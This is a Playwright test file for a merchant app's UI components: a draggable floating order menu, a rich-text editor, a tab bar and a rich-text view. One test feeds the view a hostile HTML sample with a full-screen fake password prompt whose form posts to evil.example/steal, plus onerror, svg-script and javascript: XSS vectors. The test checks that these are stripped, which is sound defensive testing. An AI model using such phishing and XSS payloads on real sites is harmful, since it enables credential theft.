import { test, expect, topRoute, seedStorage } from './fixtures';
import type { Page } from '@playwright/test';

const session = {
  token: 'demo-token-10001',
  userinfo: { token: 'demo-token-10001', uid: 10001 },
  timeKey: Date.now() + 1_123_200_000,
};

const merchantSession = {
  token: 'demo-token-10002',
  userinfo: { token: 'demo-token-10002', uid: 10002 },
  timeKey: Date.now() + 1_123_200_000,
};

type Hooks = {
  router: { relaunch(u: string): Promise<boolean> };
  mountSample(name: string, props?: object): Promise<boolean>;
};

/** Inside the placed component only: the host page may hold its own copy of the same component. */
const sample = (page: Page, selector: string) => page.locator('.sample-host').locator(selector);

/** Opens a route, then places one shared component into its page. */
async function sampleOn(page: Page, route: string, name: string, props?: object) {
  await page.goto('/');
  await page.waitForFunction(() => !!(window as unknown as { __jjf?: Hooks }).__jjf?.mountSample);
  await page.evaluate((r) => (window as unknown as { __jjf: Hooks }).__jjf.router.relaunch(r), route);
  await expect.poll(() => topRoute(page)).toBe(route.slice(1));
  const placed = await page.evaluate(
    ([n, p]) => (window as unknown as { __jjf: Hooks }).__jjf.mountSample(n as string, p as object),
    [name, props],
  );
  expect(placed).toBe(true);
}

test('the floating order menu lists the lines with orders, docks where it is dragged and opens a line', async ({
  page,
}) => {
  // The workspace home asks for its line's shop: the line is stored before it opens, as the chooser does.
  // The seeded merchant, whose shops hold orders in nine lines.
  await seedStorage(page, { ...merchantSession, sellmodule: { module: 'hoisting' } });
  await sampleOn(page, '/pages/sell/hoisting/mechanicHome/mechanicIndex', 'floatingMenu');
  const box = sample(page, '.fm-box');
  await expect(box).toBeVisible();
  await expect(box.locator('.fm-line')).toHaveCount(9);
  await expect(box.locator('.fm-line[data-module="tesvoshopmulti"] .fm-count')).toHaveText('23');
  await expect(box.locator('.fm-line img').first()).toHaveJSProperty('complete', true);
  await page.screenshot({ path: 'test-results/floating-menu-list.png' });

  // Close, open the circle and drag it to the left half with real touches.
  await box.locator('.fm-close').click();
  await sample(page, '.fm-tab').click();
  const circle = sample(page, '.fm-circle');
  await expect(circle).toContainText('69');
  const cdp = await page.context().newCDPSession(page);
  const at = await circle.boundingBox();
  const touch = (type: 'touchStart' | 'touchMove' | 'touchEnd', x: number, y: number) =>
    cdp.send('Input.dispatchTouchEvent', { type, touchPoints: type === 'touchEnd' ? [] : [{ x, y }] });
  await touch('touchStart', at!.x + 20, at!.y + 20);
  for (const [x, y] of [
    [300, 500],
    [200, 420],
    [90, 360],
  ])
    await touch('touchMove', x, y);
  await touch('touchEnd', 90, 360);
  await expect(circle).toHaveCSS('left', '0px');
  const stored = await page.evaluate(() =>
    JSON.parse(localStorage.getItem('floatingMenu_coordinate') ?? 'null'),
  );
  expect(stored).toEqual({
    coordinate: { X: 0, Y: 346.5, directionX: 'left', directionY: 'top' },
    sty1: 'sty1_2',
  });
  await page.screenshot({ path: 'test-results/floating-menu-docked.png' });

  // A tap right after a drag's lift counts as part of the drag; the user taps a moment later.
  await page.waitForTimeout(350);
  await circle.tap();
  await expect(sample(page, '.fm-mask')).toBeVisible();
  await page.screenshot({ path: 'test-results/floating-menu-open-left.png' });
  await sample(page, '.fm-line[data-module="mechanic"]').click();
  await expect.poll(() => topRoute(page)).toBe('pages/sell/mechanic/mechanicHome/mechanicorder');
  expect(await page.evaluate(() => localStorage.getItem('sellmodule'))).toBe(
    JSON.stringify({ module: 'mechanic' }),
  );
});

test('the rich-text editor formats text and inserts uploaded pictures', async ({ page }) => {
  await seedStorage(page, session);
  await sampleOn(page, '/pages_public/publishCase', 'editorUni', {
    html: '<p>老房翻新，<strong>水电全改</strong>。</p>',
  });
  const surface = sample(page, '.editor-surface');
  await expect(surface).toContainText('水电全改');
  await surface.click();
  await page.keyboard.press('End');
  await page.keyboard.type('工期四十五天');
  await sample(page, '[data-action="align-center"]').click();
  await sample(page, '[data-action="divider"]').click();

  // Pictures as a phone's camera would give them: PNG drawn in the page.
  const picture = async (color: string) =>
    Buffer.from(
      await page.evaluate((fill) => {
        const c = document.createElement('canvas');
        c.width = 600;
        c.height = 300;
        const g = c.getContext('2d')!;
        g.fillStyle = fill;
        g.fillRect(0, 0, 600, 300);
        g.fillStyle = 'rgba(255,255,255,0.6)';
        g.beginPath();
        g.arc(300, 150, 80, 0, Math.PI * 2);
        g.fill();
        return c.toDataURL('image/png').split(',')[1];
      }, color),
      'base64',
    );
  const pictures = [
    { name: 'a.png', mimeType: 'image/png', buffer: await picture('#8fb8de') },
    { name: 'b.png', mimeType: 'image/png', buffer: await picture('#e0b07a') },
  ];
  const chooser = page.waitForEvent('filechooser');
  await sample(page, '[data-action="image"]').click();
  await (await chooser).setFiles(pictures);
  await expect(surface.locator('img[alt="图片"]')).toHaveCount(2);
  await expect(surface.locator('img').first()).toHaveAttribute('src', /\/uploads\/[0-9a-f]{32}\.png$/);
  await expect(surface.locator('hr')).toHaveCount(1);
  await expect(surface.locator('p').first()).toHaveCSS('text-align', 'center');
  await page.screenshot({ path: 'test-results/editor.png' });
});

test('a merchant tab bar replaces the workspace page with the tapped tab', async ({ page }) => {
  // The workspace pages ask for a session before anything else.
  await seedStorage(page, { ...session, sellmodule: { module: 'sharedrooms' } });
  await sampleOn(page, '/pages/sell/sharedrooms/sharehome/sharehome', 'tabBar', {
    variant: 'guestRoomMerchantTabBar',
    currentPage: 'sharehome',
  });
  const bar = sample(page, '.page-tab-bar');
  await expect(bar).toBeVisible();
  expect((await bar.boundingBox())!.height).toBeCloseTo(50, 0);
  await page.screenshot({ path: 'test-results/tab-bar.png' });
  await bar.getByText('订单').click();
  await expect.poll(() => topRoute(page)).toBe('pages/sell/sharedrooms/sharehome/shareOrder');
  const depth = await page.evaluate(
    () =>
      (window as unknown as { __jjf: { router: { state: { stack: unknown[] } } } }).__jjf.router.state.stack
        .length,
  );
  expect(depth).toBe(1);
});

test('merchant HTML stays inside its view: no overlay over the bars, no form, no script', async ({
  page,
}) => {
  await seedStorage(page, session);
  await sampleOn(page, '/pages/user/home/homemine/homemine', 'richTextView', {
    nodes:
      '<style>.native-tab-bar{display:none!important}</style>' +
      '<div style="position:fixed;inset:0;z-index:99999;background:#fff;font-size:20px">请输入登录密码' +
      '<form action="https://evil.example/steal" method="post"><input type="password"><button>登录</button></form></div>' +
      '<img src="x" onerror="window.__hit=1"><svg><script>window.__hit=2</script></svg>' +
      '<a href="javascript:window.__hit=3">看</a><p style="text-align:center;color:#e4393c">实木桌面</p>',
  });
  const view = sample(page, '.rich-text-view');
  await expect(view).toContainText('实木桌面');
  await expect(page.locator('.native-tab-bar')).toBeVisible();
  await expect(view.locator('form, input, button, style, svg, script, [onerror]')).toHaveCount(0);
  await expect(view.locator('p')).toHaveCSS('text-align', 'center');
  // What sits at the top and the bottom of the screen is the app's own, not the merchant's.
  const hits = await page.evaluate(() =>
    [10, 406, 790].map((y) => !!document.elementFromPoint(187, y)?.closest('.rich-text-view')),
  );
  expect(hits[0]).toBe(false);
  expect(hits[2]).toBe(false);
  await view.getByText('看').click();
  expect(await page.evaluate(() => (window as unknown as { __hit?: number }).__hit)).toBeUndefined();
  await page.screenshot({ path: 'test-results/rich-text-hostile.png' });
});

/** About 2 KB of HTML: `open` nested as deep as that allows, a link in the middle. */
const nested = (open: string, close: string) => {
  const depth = Math.floor(2000 / (open.length + close.length));
  return open.repeat(depth) + '<a href="https://evil.example/">看</a>' + close.repeat(depth);
};

test.describe('merchant HTML that nests relative sizes stays at a readable size inside its view', () => {
  for (const [name, html] of [
    ['a share of the size around it', nested('<span style="font-size:200%">', '</span>')],
    ['a larger size', nested('<span style="font-size:larger">', '</span>')],
    ['a size in em', nested('<div style="font-size:3.9em">', '</div>')],
    ['headings without a style', nested('<h1><div>', '</div></h1>')],
  ]) {
    test(name, async ({ page }) => {
      await seedStorage(page, session);
      await sampleOn(page, '/pages/user/home/homemine/homemine', 'richTextView', { nodes: html });
      const view = sample(page, '.rich-text-view');
      await expect(view.locator('a')).toBeVisible();
      const drawn = await view.evaluate((el) => {
        const sizes = [...el.querySelectorAll('*')].map((e) => parseFloat(getComputedStyle(e).fontSize));
        const link = el.querySelector('a')!.getBoundingClientRect();
        const box = el.getBoundingClientRect();
        return {
          largest: Math.max(...sizes),
          view: { width: box.width, height: box.height, screen: innerWidth },
          link: { width: link.width, height: link.height },
        };
      });
      expect(drawn.largest).toBeLessThanOrEqual(40);
      expect(drawn.view.width).toBeLessThanOrEqual(drawn.view.screen);
      expect(drawn.view.height).toBeLessThan(2000);
      expect(drawn.link.width).toBeLessThan(100);
      expect(drawn.link.height).toBeLessThan(80);
    });
  }
});
